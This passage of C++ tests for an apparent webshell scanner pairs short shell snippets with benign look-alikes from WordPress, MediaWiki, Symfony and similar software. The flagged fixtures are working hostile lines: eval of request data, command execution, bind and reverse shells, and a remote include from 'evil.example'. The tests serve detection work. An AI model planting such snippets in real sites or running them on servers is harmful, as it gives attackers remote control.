    if (f.kind != "Normal") {
      // A rule's text can run to hundreds of characters; the first 80 are enough to recognise it,
      // and substr copes with shorter ones.
      list += "  " + name + " [" + f.kind + "] " + f.keyword.substr(0, 80) + "\n";
      // Added to and not set, so a caller can sum up several scans; the counter has to be started
      // at 0. Callers that need the list alone leave the pointer out.
      if (flagged) ++*flagged;
    }
  return list;
}

// Reads the number from the scan's closing summary. 0 stands both for a scan of no files and for
// output without a summary; the callers demand a count above a minimum and so fail in both cases.
std::size_t scanned_total(const std::string& out) {
  std::smatch m;
  if (!std::regex_search(out, m, std::regex(R"(\[Total Scanned\]=(\d+))"))) return 0;
  return std::stoul(m[1].str());
}

// Shells that hide the function they call (a bare or pieced-together name
// handed to a callback wrapper, a callee taken from nested elements or
// returned by a call, eval of a member in a method), write a file on a path
// read a line before, or eval without brackets; beside each, the ordinary
// code it must not be taken for (lines as WordPress, the PHP libraries and
// Tomcat's examples write them).
TEST(ShellsiftProgram, TheStarterDatabaseFindsHiddenCalleesAndSparesTheirLookAlikes) {
  TempProgramDir dir;
  with_starter_db(dir);
  // Flagged and ordinary cases differ in small signs. Two elements in a row before the call,
  // $a[0]['x'](...), is a hidden callee, while $checks[ $type ]( $value ) or the same shape on a
  // member of $this is not. Pieces that join to a function's name count, but 'wp_' . $type .
  // '_cache' does not. eval( $this->code ) is the function itself, ->eval( $this->code ) a method.
  const std::vector<ScanCase> cases = {
      {"bare_name.php", "<?php call_user_func_array(assert, array($_POST['x'])); ?>", true},
      {"bare_name_map.php", "<?php array_map(system, array($c)); ?>", true},
      {"pieced_name.php", "<?php call_user_func('as'.'sert', $_REQUEST['p']); ?>", true},
      {"pieced_name_var.php", "<?php $f = 'ass'; call_user_func($f.'ert', $x); ?>", true},
      {"nested_element.php", "<?php $a[0]['x']($_POST[1]); ?>", true},
      {"nested_element_var.php", "<?php\n$k = $o[1]['c'];\n$a[0]['f']($k);\n", true},
      {"call_result.php", "<?php f(\"php\".$q)($_GET[2]); ?>", true},
      {"method_eval.php",
       "<?php\nclass Cache {\n  public $code;\n  function __destruct() {\n    eval($this->code);\n  }\n}\n",
       true},
      {"static_eval.php", "<?php class K { static $c; static function r() { @eval(self::$c); } }", true},
      {"path_a_line_before.jsp",
       "<%\nString p = request.getParameter(\"f\");\njava.io.FileOutputStream o = new "
       "java.io.FileOutputStream(p);\n"
       "o.write(request.getParameter(\"c\").getBytes());\n%>",
       true},
      {"real_path.jsp",
       "<% FileOutputStream fos = new FileOutputStream(application.getRealPath(\"/\") + n); %>", true},
      {"eval_no_brackets.asp", "<%\nx = Request.Form(\"z\")\neval x\n%>", true},
      {"eval_no_brackets_inline.asp", "<% eval q %>", true},
      {"eval_assigned.asp", "<% r = eval s %>", true},
      // look-alikes
      {"callback_variable.php", "<?php $result = call_user_func_array( $function, $args ); ?>", false},
      {"callback_pieced_prefix.php", "<?php call_user_func( 'wp_' . $type . '_cache', $id ); ?>", false},
      {"callback_literal.php", "<?php $ids = array_map( 'intval', $ids ); ?>", false},
      {"element_callee.php", "<?php if ( isset( $checks[ $type ] ) && $checks[ $type ]( $value ) ) {} ?>",
       false},
      {"constant_element_callee.php",
       "<?php $v_result = $p_options[PCLZIP_CB_PRE_ADD](PCLZIP_CB_PRE_ADD, $v_local_header); ?>", false},
      {"member_element_callee.php", "<?php $this->handlers[0]['cb']($request); ?>", false},
      {"method_call_chain.php", "<?php $x = $builder->where( $a )->get( $b ); ?>", false},
      {"method_named_eval.php", "<?php $value = $this->evaluator->eval( $this->code ); ?>", false},
      {"file_stream_literal.jsp", "<% FileOutputStream fos = new FileOutputStream(\"/tmp/report.txt\"); %>",
       false},
      {"file_reader.jsp", "<% BufferedReader r = new BufferedReader(new FileReader(path)); %>", false},
      {"eval_in_text.asp", "<p>We evaluate each offer</p>", false},
      {"eval_call.asp", "<% total = Eval(\"1 + 2\") %>", false},
  };
  // For ASP the brackets are the sign: "eval x" runs a statement, while Eval("1 + 2") works out a
  // value and "evaluate" in page text is just a word. In JSP the source of the path counts: a
  // FileOutputStream on a literal is ordinary, one on a path taken from the request a line earlier
  // is not.
  expect_flagged_as_given(dir, cases);
}

// Each family the rules find beside lines of stock code that share its
// look (phpMyAdmin, MediaWiki and its libraries, Roundcube, DokuWiki,
// Symfony, as Debian packages them): request input as the callback, not as
// the array a wrapper filters; eval and commands of a variable where a
// dropped-in script writes them, not an indented call of a template engine
// or a library; data: includes, PHP files written and sprintf pieces with
// code or request input; escaped names; writers of request data in JSP.
TEST(ShellsiftProgram, TheStarterDatabaseTellsShellsFromStockCodeOfTheSameShape) {
  TempProgramDir dir;
  with_starter_db(dir);
  // Indentation carries meaning in these texts and must be kept: "eval($a)" after two spaces is
  // flagged, "eval($text);" behind twelve is taken for library code. Position within a call counts
  // too: $_POST as the callback of array_udiff is flagged, $_POST as the array given to
  // array_filter is not. The tabs in the MediaWiki lines matter in the same way.
  const std::vector<ScanCase> cases = {
      {"cb_request_last.php", "<?php array_udiff($a, array(1), $_POST['f']); ?>", true},
      {"cb_request_first.php", "<?php call_user_func($_POST['f'], $_POST['a']); ?>", true},
      {"pma_privileges.php",
       "<?php\n            if ($_POST['pred_dbname'] === array_filter($_POST['pred_dbname'])) {\n", false},
      {"mw_nolocalsettings.php",
       "<?php\nforeach ( array_filter( explode( '/', $_SERVER['PHP_SELF'] ) ) as $part ) {\n", false},
      {"sf_process.php",
       "<?php\n        $env = ('\\\\' === \\DIRECTORY_SEPARATOR ? array_intersect_ukey($env, $_SERVER, "
       "'strcasecmp') : "
       "array_intersect_key($env, $_SERVER)) ?: $env;\n",
       false},
      {"eval_short_name.php", "<?php\n  if ($a) eval($a);\n", true},
      {"eval_after_statement.php", "<?php $c = $_COOKIE['c']; eval($c); ?>", true},
      {"mw_template_parser.php", "<?php\n\t\t$renderer = eval( $compiledTemplate['phpCode'] );\n", false},
      {"dw_xhtml.php", "<?php\n            eval($text);\n", false},
      {"cmd_echoed.php", "<?php\n    echo '<pre>' . shell_exec($command) . '</pre>';\n", true},
      {"rc_rcube.php", "<?php\n        return (string) shell_exec($cmd);\n", false},
      {"rc_utils.php", "<?php\n            $password = rtrim(shell_exec($command));\n", false},
      {"include_data_request.php", "<?php include 'data://text/plain;base64,' . $_GET['d']; ?>", true},
      {"mw_lightncandy.php", "<?php\n        return include('data://text/plain,' . urlencode($php));\n",
       false},
      {"drop_php_eval.php", "<?php file_put_contents('x.php', '<?php eval($_POST[1]); ?>'); ?>", true},
      {"sf_sodium_vault.php",
       "<?php\n        file_put_contents($this->pathPrefix.'list.php', sprintf(\"<?php\\n\\nreturn %s;\\n\", "
       "VarExporter::export($list)), \\LOCK_EX);\n",
       false},
      {"sprintf_pieces.php", "<?php $f = sprintf('%s%s', 'ass', 'ert'); ?>", true},
      {"sf_text_descriptor.php", "<?php\n        $synopsis = sprintf('%s%s',\n", false},
      {"escaped_name.php", "<?php $f = \"ass\\x65rt\"; ?>", true},
      {"sf_marshaller.php", "<?php\n                    $serialized[$id][9] = \"\\x5F\";\n", false},
      {"guzzle_pool.php", "<?php\n    /**\n     * Execute callback(s)\n     */\n", false},
      // stock code of further applications beside the shells of the same rules
      {"composer_vbscript.php",
       "<?php\n$script = <<<EOT\nSet UAC = CreateObject(\"Shell.Application\")\nUAC.ShellExecute \"cmd.exe\", "
       "\"/c copy /b /y \"\"$source\"\" \"\"$destination\"\"\", \"\", \"runas\", 0\nEOT;\n",
       false},
      {"shell_application.asp",
       "<%\nSet s = CreateObject(\"Shell.Application\")\ns.ShellExecute \"cmd.exe\", \"/c \" & Request(\"c\"), \"\", "
       "\"open\", 0\n%>\n",
       true},
      {"composer_option.php",
       "<?php\n  new InputOption('dry-run', null, InputOption::VALUE_NONE, 'Outputs the operations but will not "
       "execute anything (implicitly enables --verbose).'),\n",
       false},
      {"cacti_wmi.php", "<?php\n$procs = $wmi->ExecQuery(\"SELECT ProcessId FROM Win32_Process WHERE Name = 'x'\");\n",
       false},
      {"ganglia_graph.php", "<?php\n    exec(\"/bin/bash $tempfile\", $tempout);\n", false},
      {"reverse_shell.php", "<?php exec(\"/bin/sh -i <&3 >&3 2>&3\"); ?>", true},
      {"getid3_demo.php",
       "<?php\n$SQLquery .= ' WHERE (`encoder_options` = \"'.mysqli_real_escape_string($con, $_GET['o']).'\")';\n",
       false},
      {"backtick_request.php", "<?php echo `{$_GET['c']}`; ?>", true},
      {"adminer_minified.php",
       "<?php\nforeach($L as$z=>$X){$X=$_GET[\"columns\"][$z];$d=select_input(\" name='x'\",$e,$X[\"col\"]);"
       "echo optionlist(array_filter(array(lang(54)=>$pd,lang(55)=>$vd)),$X[\"fun\"]);}\n",
       false},
      {"callback_from_request.php", "<?php $f=$_GET['f'];$a=1;array_map($f,array(1)); ?>", true},
      {"phpunit_mock.php",
       "<?php\nclass MockClass {\n    public function generate(): string {\n        if (!class_exists($this->mockName, "
       "false)) {\n            eval($this->classCode);\n        }\n    }\n}\n",
       false},
      {"writer_of_request.jsp", "<% pw.println(request.getParameter(\"c\")); %>", true},
      {"page_out_of_request.jsp", "<% out.println(request.getParameter(\"name\")); %>", false},
  };
  // The later pairs turn on the kind of file and the words around the call. ShellExecute of
  // cmd.exe is ordinary in a script that PHP writes out and flagged in an ASP page that joins
  // Request to it. pw.println of a request value is flagged, as pw may write to a file, while
  // out.println sends it to the page.
  expect_flagged_as_given(dir, cases);
}

// What the rules before the ones that tell shells from stock code by a
// line's indentation found, found still: shells that run a variable from
// inside the blocks that check the request (eval of a payload kept in the
// session, commands of a dump tool, commands of a script whose request
// values are globals of their own), the request's array walked with a
// callee that calls what it names or a function of the script's own, an
// upload moved to a path the script holds. Beside them, stock code whose
// lines share their shape: a parser that evals its own text, a library that
// runs a command it built and returns its output, an extension manager that
// moves an upload to its own archive, an importer that reads an upload.
TEST(ShellsiftProgram, TheStarterDatabaseFindsVariableSinksInBlocksBySignsOfTheirFile) {
  TempProgramDir dir;
  with_starter_db(dir);
  // A deep indent no longer clears a line when the file shows that it handles a request:
  // session_payload.php evals behind eight spaces and is flagged for the $_POST and $_SESSION
  // around it. rc_rcube_exec.php marks the other side: it reads $_GET too, but returns the output
  // of a command from a method of a class. Loosening either rule tends to break the other.
  const std::vector<ScanCase> cases = {
      {"session_payload.php",
       "<?php\n@session_start();\n$k = 'key';\nif (isset($_POST[$k])) {\n    $data = x(base64_decode($_POST[$k]));\n"
       "    if (isset($_SESSION['p'])) {\n        $payload = x($_SESSION['p']);\n        eval($payload);\n"
       "    } else {\n        $_SESSION['p'] = $data;\n    }\n}\n",
       true},
      {"tabbed_payload.php",
       "<?php\n$p = file_get_contents('php://input');\nif ($p) {\n\t$p = openssl_decrypt($p, 'AES128', $k);\n"
       "\teval($p);\n}\n",
       true},
      {"request_command.php",
       "<?php\nif (!empty($_REQUEST['c'])) {\n    $cmd = $_REQUEST['c'];\n    echo '<pre>';\n    system($cmd);\n"
       "    echo '</pre>';\n}\n",
       true},
      {"command_in_loop.php",
       "<?php\n$list = explode(';', $_COOKIE['q']);\nforeach ($list as $c)\n    passthru($c);\n", true},
      {"command_after_elseif.php",
       "<?php\nif ($_GET['m'] == 'a') {\n  phpinfo();\n} elseif ($_GET['m'] == 'b') {\n  $line = $_GET['l'];\n"
       "  system($line . ' 2>&1');\n}\n",
       true},
      {"eval_in_switch.php",
       "<?php\nswitch ($_POST['a']) {\n    case 'run': $code = $_POST['c']; eval($code);\n    break;\n}\n", true},
      {"dump_tool.php",
       "<?php\n$host = $_POST['host']; $user = $_POST['user']; $db = $_POST['db'];\n"
       "$dump = 'mysqldump -h' . $host . ' -u' . $user . ' ' . $db;\nif (isset($_POST['go'])) {\n"
       "    header('Content-Type: application/sql');\n    passthru($dump);\n}\n",
       true},
      {"dump_tool_gzip.php",
       "<?php\nif (isset($_POST['dump'])) {\n        passthru($cmd . ' | gzip -c');\n}\n", true},
      {"walk_call_user_func.php", "<?php @array_walk($_GET, 'call_user_func'); ?>", true},
      {"walk_recursive_call.php", "<?php array_walk_recursive($_REQUEST, \"call_user_func_array\"); ?>", true},
      // look-alikes
      {"dw_xhtml_parser.php",
       "<?php\nclass Doku_Renderer_xhtml {\n    public function php($text, $wrapper = 'code') {\n"
       "        global $conf;\n        if ($conf['phpok']) {\n            ob_start();\n            eval($text);\n"
       "            $this->doc .= ob_get_contents();\n            ob_end_clean();\n        }\n    }\n}\n",
       false},
      {"mw_benchmark_eval.php",
       "<?php\nclass BenchmarkEval {\n\tpublic function execute() {\n\t\t$code = $this->getOption( 'code' );\n"
       "\t\teval( $code );\n\t}\n}\n",
       false},
      {"rc_rcube_exec.php",
       "<?php\nclass rcube {\n    public function exec($cmd) {\n        $host = $_SERVER['HTTP_HOST'] ?? $_GET['h'];\n"
       "        return (string) shell_exec($cmd);\n    }\n}\n",
       false},
      {"walk_own_function.php", "<?php\nfunction strip(&$v) { $v = stripslashes($v); }\narray_walk($_GET,'strip');\n",
       true},
      {"register_globals_command.php",
       "<?php\nif ($cmd) {\n    system($cmd);\n}\n?>\n<form method=\"post\" action=\"<?php echo $PHP_SELF; ?>\">"
       "<input name=\"cmd\"></form>\n",
       true},
      {"register_globals_dump.php",
       "<?php\nif ($action == \"dump\") {\n    passthru($bindir.\"mysqldump -u\".$user.\" \".$db);\n}\n?>\n"
       "<form method=\"post\"><input type=\"hidden\" name=\"action\" value=\"dump\"></form>\n",
       true},
      {"post_vars_command.php",
       "<?php\n$bindir = $HTTP_POST_VARS['bindir'];\nif ($go) {\n    passthru($bindir . 'mysqldump ' . $db);\n}\n",
       true},
      {"walk_trim.php",
       "<?php array_walk($_POST, 'trim'); array_walk_recursive($_GET, 'stripslashes_deep');\n"
       "array_walk_recursive($_POST, \"stripcslashes\"); ?>",
       false},
      {"library_command.php",
       "<?php\nclass Runner {\n    public function run($command) {\n        passthru($command);\n    }\n}\n", false},
      {"dw_extension_upload.php",
       "<?php\n        $tmp = $this->mkTmpDir();\n        if (!move_uploaded_file($_FILES[$field]['tmp_name'], "
       "\"$tmp/upload.archive\")) {\n            throw new Exception('upload failed');\n        }\n",
       false},
      {"dw_usermanager_import.php",
       "<?php\n        $fd = fopen($_FILES['import']['tmp_name'], 'r');\n        while ($csv = fgets($fd)) {}\n",
       false},
      {"adminer_file_upload.php",
       "<?php\n\t\t\tif (!move_uploaded_file($_FILES[$name][\"tmp_name\"], \"$this->uploadPath$table/$regs[1]-$filename\")) {\n",
       false},
      {"ttrss_icon_upload.php",
       "<?php\n\t\t\t$result = move_uploaded_file($_FILES['icon_file']['tmp_name'],\n\t\t\t\t$tmp_file);\n", false},
      // uploads the rules still find
      {"upload_to_variable.php",
       "<?php\n$upfile = './' . $name;\nif (move_uploaded_file($_FILES['file']['tmp_name'],$upfile)) echo 'ok';\n", true},
      {"upload_to_literal_dir.php",
       "<?php\n@move_uploaded_file($_FILES['userfile']['tmp_name'], \"uploads/\" . $fname);\n", true},
      {"upload_to_request_path.php",
       "<?php move_uploaded_file($_FILES['f']['tmp_name'], $_POST['dir'] . '/x.php'); ?>", true},
      {"upload_write_request.php", "<?php $h = fopen($_GET['f'], 'w'); fwrite($h, $_GET['c']); ?>", true},
      // ... not an upload form that checks the file's type and names it itself
      {"avatar_upload_checked.php",
       "<?php\n$ext = strtolower(pathinfo($_FILES['a']['name'], PATHINFO_EXTENSION));\n"
       "if (!in_array($ext, ['png', 'jpg'], true)) die();\n$target = __DIR__ . '/avatars/' . (int)$_SESSION['uid'] . '.' . $ext;\n"
       "move_uploaded_file($_FILES['a']['tmp_name'], $target);\n",
       false},
  };
  // Among the uploads the target decides. A variable of the script, a literal folder with a name
  // joined to it or a path from the request are flagged; "$tmp/upload.archive" and a path built on
  // $this are not. avatar_upload_checked.php also moves to a plain variable, but tests the
  // extension against a list first. For array_walk, 'trim' is spared and a function of the
  // script's own is not.
  expect_flagged_as_given(dir, cases);
}

// What a comment holds does not run and flags nothing, in each language;
// code after a comment's end, or after a "?>" that ends a line comment, is
// found as before.
TEST(ShellsiftProgram, TheStarterDatabaseSkipsWhatCommentsHold) {
  TempProgramDir dir;
  with_starter_db(dir);
  const std::vector<ScanCase> cases = {
      {"doc_backtick.php", "<?php\n$in = $_GET['q'];\n/* was: $out = `$cmd`; now proc_open */\n", false},
      {"hash_write.php", "<?php\n$d = $_POST['d'];\n#file_put_contents('log.txt', $_POST['d']);\n", false},
      {"slash_unserialize.php", "<?php\n// $o = unserialize(stripslashes($_POST['o']));\n", false},
      {"after_block_comment.php", "<?php /* x */ @eval($_POST['c']); ?>", true},
      {"after_line_comment.php", "<?php // note ?><?php system($_GET['c']); ?>", true},
      {"hash_then_tag.php", "<?php # ?> <?php file_put_contents('x.php', $_POST['d']);", true},
      {"marker_in_string.php", "<?php $s = \"/*\"; eval($_POST['c']); $t = \"*/\"; ?>", true},
      {"server_comment.jsp", "<%-- <% Runtime.getRuntime().exec(request.getParameter(\"c\")); %> --%>\n", false},
      {"after_server_comment.jsp",
       "<%-- run --%><% Runtime.getRuntime().exec(request.getParameter(\"c\")); %>\n", true},
      {"quote_comment.asp", "<%\n' eval(Request.Form(\"exec\"))\n%>\n", false},
      {"after_quote_comment.asp", "<% ' note %><%eval request(\"pwd\")%>\n", true},
      {"server_comment.aspx",
       "<%@ Page Language=\"C#\" %>\n<%-- <% System.Reflection.Assembly.Load(Convert.FromBase64String("
       "Request.Form[\"d\"])).CreateInstance(\"U\"); %> --%>\n",
       false},
      {"after_slash_comment.aspx",
       "<%@ Page Language=\"C#\" %>\n<% // load\nSystem.Reflection.Assembly.Load(Convert.FromBase64String("
       "Request.Form[\"d\"])).CreateInstance(\"U\").Equals(this); %>\n",
       true},
      // server script blocks, handlers and code files hold comments of their language too
      {"script_block_comment.aspx",
       "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">\n// never Process.Start(Request[\"x\"]) here\n"
       "/* File.Delete(Request[\"f\"]); */\nvoid Page_Load() { lbl.Text = \"hi\"; }\n</script>\n",
       false},
      {"script_block_vb_comment.aspx",
       "<%@ Page Language=\"VB\" %>\n<script runat=\"server\">\n' Dim sh = CreateObject(\"WScript.Shell\")\n"
       "REM Shell(Request.Form(\"cmd\"))\nSub Page_Load()\nEnd Sub\n</script>\n",
       false},
      {"after_script_block_comment.aspx",
       "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">\n/* x */ void Page_Load() { "
       "System.Diagnostics.Process.Start(\"cmd.exe\", \"/c \" + Request[\"c\"]); }\n</script>\n",
       true},
      {"browser_script_text.aspx",
       "<%@ Page Language=\"C#\" %>\n<script>\n// <% System.Diagnostics.Process.Start(\"cmd.exe\", \"/c \" + "
       "Request[\"c\"]); %>\n</script>\n",
       true},
      {"handler_comment.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nusing System.Web;\n/// no Assembly.Load(Request...) here\n"
       "public class H : IHttpHandler { public void ProcessRequest(HttpContext c) { c.Response.Write(\"ok\"); }\n"
       "  public bool IsReusable { get { return true; } } }\n",
       false},
      {"handler_after_comment.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nusing System.Web;\npublic class H : IHttpHandler {\n"
       "  public void ProcessRequest(HttpContext c) { /* run */ System.Diagnostics.Process.Start(c.Request[\"c\"]); }\n"
       "  public bool IsReusable { get { return true; } } }\n",
       true},
      {"tools.aspx.cs",
       "public partial class Tools : System.Web.UI.Page {\n  // was: Process.Start(Request[\"args\"]);\n}\n", false},
      {"jsp_script_tag.jsp",
       "<script runat=\"server\"> /* <% Runtime.getRuntime().exec(request.getParameter(\"c\")); %> */ </script>\n",
       true},
  };
  expect_flagged_as_given(dir, cases);
}

// Families the rules did not know, each beside stock code of its look:
// callees built by a string function, names pieced from letters; database
// clients the request steers in JSP and ASP.NET; JScript eval with comments,
// ADODB streams; file managers and assembly loaders of ASP.NET.
TEST(ShellsiftProgram, TheStarterDatabaseFindsFurtherFamiliesAndSparesTheirLookAlikes) {
  TempProgramDir dir;
  with_starter_db(dir);
  // Letters in pieces are flagged when they spell a function's name; 'Y' . '-' . 'm' has the same
  // shape and is a date format. Backticks around a variable run a command, but not inside a
  // comment or a quoted string, where they just set off a word. $_SERVER['HTTP_X_P'] counts as
  // request input, since a client sets that header.
  const std::vector<ScanCase> cases = {
      {"built_callee.php", "<?php call_user_func(implode('', ['s','y','s','t','e','m']), $_GET['c']); ?>", true},
      {"replaced_callee.php", "<?php array_map(str_replace('x', '', 'sxyxstxem'), array($c)); ?>", true},
      {"wp_callee.php", "<?php $value = call_user_func( $this->sanitize_callback, $value ); ?>", false},
      {"variable_function_of_request.php", "<?php\n$f = $_POST['f'];\n$f($_POST['c']);\n", true},
      {"named_variable_function.php",
       "<?php\n$value = $_POST['v'];\nforeach ($this->filters as $filter) {\n    $value = $filter($value);\n"
       "    $callback($value);\n}\n",
       false},
      {"pieced_letters.php", "<?php $x = 'e'.'v'.'a'.'l'; ?>", true},
      {"pieced_letters_call.php", "<?php call_user_func(\"a\" . \"s\" . \"se\" . \"rt\", $z); ?>", true},
      {"date_format.php", "<?php echo date('Y' . '-' . 'm' . '-' . 'd'); ?>", false},
      {"backtick_variable.php", "<?php\nfunction run() {\n    $r = urldecode($_GET['q']);\n    echo `$r`;\n}\n", true},
      {"backtick_in_text.php",
       "<?php\n$page = $_GET['p'];\n/* Use `$page` to name the page. */\n$help = 'Set `$page` first';\n", false},
      {"cache_written_from_header.php",
       "<?php\nfile_put_contents('c.php', '<?php ' . strrev($_SERVER['HTTP_X_P']));\ninclude 'c.php';\n", true},
      {"jsp_db_client.jsp",
       "<% Connection c = DriverManager.getConnection(request.getParameter(\"url\"), u, p);\n"
       "ResultSet r = c.createStatement().executeQuery(request.getParameter(\"sql\")); %>",
       true},
      {"jsp_prepared.jsp",
       "<% PreparedStatement ps = c.prepareStatement(\"SELECT * FROM t WHERE id = ?\");\n"
       "ps.setString(1, request.getParameter(\"id\")); %>",
       false},
      {"jscript_eval_comment.asp", "<%@ Page Language=\"Jscript\"%><% eval/*x*/(Request.Item[\"z\"], \"unsafe\"); %>",
       true},
      {"adodb_stream.asp",
       "<% Set s = Server.CreateObject(\"ADODB.Stream\")\ns.Type = 1\ns.Write Request.BinaryRead(Request.TotalBytes)\n%>",
       true},
      {"asp_evaluate_text.asp", "<p>We evaluate /* carefully */ (each offer)</p>", false},
      {"aspx_file_manager.aspx",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Save() {\n"
       "  StreamWriter w = new StreamWriter(filePath + \"\\\\\" + Request[\"name\"]);\n  w.Write(Request[\"body\"]);\n}\n"
       "</script>",
       true},
      {"aspx_delete.aspx", "<% System.IO.File.Delete(Request.QueryString[\"f\"]); %>", true},
      {"aspx_log_writer.aspx",
       "<% using (var w = new StreamWriter(Server.MapPath(\"~/App_Data/log.txt\"), true)) { w.WriteLine(DateTime.Now); } %>",
       false},
      {"aspx_assembly.aspx",
       "<% System.Reflection.Assembly.Load(k).CreateInstance(\"U\").Equals(this); %>", true},
      {"aspx_sql_client.aspx",
       "<% SqlConnection conn = new SqlConnection(Request.Form[\"conn\"]);\n"
       "SqlCommand cmd = conn.CreateCommand(); cmd.CommandText = Request.Form[\"sql\"]; %>",
       true},
      {"aspx_sql_parameter.aspx",
       "<% var cmd = new SqlCommand(\"SELECT name FROM t WHERE id = @id\", conn);\n"
       "cmd.Parameters.AddWithValue(\"@id\", Request.QueryString[\"id\"]); %>",
       false},
  };
  expect_flagged_as_given(dir, cases);
}

// PHP shells of the families a dropped-in script belongs to, each beside the
// ordinary code of its look: a command kept in a variable where the request
// names a command field; a command's output sent down a socket; mailers to
// recipients the request lists; file managers and database consoles steered
// by the request; an include from another host; the request made globals;
// callbacks that run what they are handed.
TEST(ShellsiftProgram, TheStarterDatabaseFindsPhpShellFamiliesAndSparesTheirLookAlikes) {
  TempProgramDir dir;
  with_starter_db(dir);
  // What a request value is used for decides, not that it appears. In wiki_converts_image.php and
  // graph_of_cluster.php a command is run in a file that reads $_GET, but its argument passes
  // through escapeshellarg. contact_form.php takes subject and text from the request while the
  // recipient is fixed; the mailers take the recipient too. $table->rename is a method,
  // rename(...) the file function.
  const std::vector<ScanCase> cases = {
      {"cmd_kept_shell_exec.php",
       "<?php $c = trim($_POST[\"c\"]); $out = shell_exec($c); echo htmlspecialchars($out);",
       true},
      {"cmd_kept_exec.php",
       "<?php\n"
       "$c = isset($_POST[\"c\"]) ? $_POST[\"c\"] : \"id\";\n"
       "exec($c, $lines, $rc);\n"
       "foreach ($lines as $l) echo $l . \"\\n\";",
       true},
      {"cmd_kept_exec_joined.php",
       "<?php\n"
       "if(isset($_GET[\"cmd\"])){\n"
       "    $cmd = $_GET[\"cmd\"];\n"
       "    $output = array();\n"
       "    exec($cmd . \" 2>&1\", $output);\n"
       "    echo implode(\"\\n\", $output);\n"
       "}",
       true},
      {"bind_socket_loop.php",
       "<?php\n"
       "$s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
       "socket_bind($s, \"0.0.0.0\", $_GET[\"port\"]);\n"
       "socket_listen($s);\n"
       "$c = socket_accept($s);\n"
       "while ($line = socket_read($c, 1024)) { socket_write($c, shell_exec($line)); }",
       true},
      {"reverse_fsockopen_fputs.php",
       "<?php\n"
       "$ip = $_POST[\"ip\"]; $port = (int)$_POST[\"port\"];\n"
       "$s = fsockopen($ip, $port, $errno, $errstr, 30);\n"
       "while (!feof($s)) { $c = fgets($s); fputs($s, shell_exec($c)); }",
       true},
      {"mailer_decoded.php",
       "<?php mail($_POST[\"e\"], base64_decode($_POST[\"s\"]), base64_decode($_POST[\"m\"]));",
       true},
      {"mailer_list.php",
       "<?php\n"
       "$emails = explode(\"\\n\", $_POST[\"emails\"]);\n"
       "foreach ($emails as $email) {\n"
       "  mail($email, $_POST[\"subject\"], $_POST[\"message\"], \"From: \" . $_POST[\"from\"]);\n"
       "}",
       true},
      {"fm_download.php",
       "<?php header(\"Content-Type: application/octet-stream\"); readfile($_GET[\"file\"]);",
       true},
      {"fm_show_source.php",
       "<?php highlight_file($_REQUEST[\"f\"]);",
       true},
      {"fm_rename_chmod.php",
       "<?php\n"
       "if (isset($_POST[\"chmod\"])) chmod($_POST[\"file\"], octdec($_POST[\"mode\"]));\n"
       "if (isset($_POST[\"ren\"])) rename($_POST[\"old\"], $_POST[\"new\"]);",
       true},
      {"db_console_mysqli.php",
       "<?php\n"
       "$db = new mysqli($_POST[\"host\"], $_POST[\"user\"], $_POST[\"pass\"], $_POST[\"db\"]);\n"
       "$r = $db->query($_POST[\"sql\"]);\n"
       "while ($row = $r->fetch_assoc()) print_r($row);",
       true},
      {"db_console_pdo.php",
       "<?php\n"
       "$pdo = new PDO($_POST[\"dsn\"], $_POST[\"user\"], $_POST[\"pw\"]);\n"
       "foreach ($pdo->query($_POST[\"sql\"]) as $row) { echo implode(\",\", $row); }",
       true},
      {"db_console_dsn_built.php",
       "<?php $q = $_POST[\"sql\"]; $pdo = new PDO(\"mysql:host=localhost;dbname=\" . $_POST[\"db\"], $_POST[\"u\"], $_POST[\"p\"]); print_r($pdo->query($q)->fetchAll());",
       true},
      {"db_console_pg.php",
       "<?php $c = pg_connect($_GET[\"conn\"]); $r = pg_query($c, $_GET[\"q\"]);",
       true},
      {"include_remote.php",
       "<?php include \"http://evil.example/shell.txt\";",
       true},
      {"globals_from_query.php",
       "<?php parse_str($_SERVER[\"QUERY_STRING\"]); $a($b);",
       true},
      {"callback_runs_match.php",
       "<?php preg_replace_callback(\"/.+/\", function($m) { return system($m[0]); }, $_GET[\"c\"]);",
       true},
      {"filter_callback_system.php",
       "<?php filter_var($_GET[\"c\"], FILTER_CALLBACK, array(\"options\" => \"system\"));",
       true},
      {"wiki_converts_image.php",
       "<?php\n"
       "$cmd = $conf['im_convert'] . ' ' . escapeshellarg($file);\n"
       "$page = $_GET['id'];\n"
       "@exec($cmd, $out, $retval);",
       false},
      {"graph_of_cluster.php",
       "<?php\n"
       "$cluster = $_GET['c'] ?? 'all';\n"
       "$command = $rrdtool . ' graph - ' . escapeshellarg($cluster);\n"
       "$fp = popen($command, 'r');",
       false},
      {"table_rename.php",
       "<?php\n"
       "if ($table->rename($_POST['new_name'])) {\n"
       "    $message = 'renamed';\n"
       "}",
       false},
      {"contact_form.php",
       "<?php\n"
       "$admin = 'webmaster@example.org';\n"
       "mail($admin, $_POST['subject'], $_POST['message'], 'From: site');",
       false},
      {"query_into_array.php",
       "<?php parse_str($_SERVER['QUERY_STRING'], $params);",
       false},
      {"include_local_helper.php",
       "<?php include 'https_helper.php'; require_once __DIR__ . '/http/client.php';",
       false},
      {"cache_read.php",
       "<?php header('Content-Type: text/css'); readfile($cache_file);",
       false},
      {"db_prepared.php",
       "<?php\n"
       "$pdo = new PDO($dsn, $user, $pass);\n"
       "$stmt = $pdo->prepare('SELECT * FROM t WHERE id = ?');\n"
       "$stmt->execute([$_GET['id']]);",
       false},
      {"tags_trimmed.php",
       "<?php $tags = array_map(function ($v) { return trim($v); }, $_POST['tags']);",
       false},
      // code evaled after a closing tag from a request value kept in a variable; beside it, ordinary scripts that
      // keep a request value in a variable and include, write or call through variables of their own (what a
      // line alone cannot tell from a shell that includes, writes or calls the request's value)
      {"eval_closed_tag.php", "<?php\n$a = @$_POST['a'];\neval('?>' . $a);", true},
      {"template_eval.php", "<?php\n$tpl = $this->compile($name);\neval('?>' . $tpl);", false},
      {"page_loader.php",
       "<?php\n$view = $_GET['view'];\n$file = 'views/' . $view . '.php';\n"
       "if (file_exists($file)) { include $file; } else { include 'views/404.php'; }",
       false},
      {"router.php",
       "<?php\n$r = $_GET['r'] ?? 'home';\n$handler = $routes[$r] ?? 'show_404';\ncall_user_func($handler, $_GET);",
       false},
      {"save_draft.php",
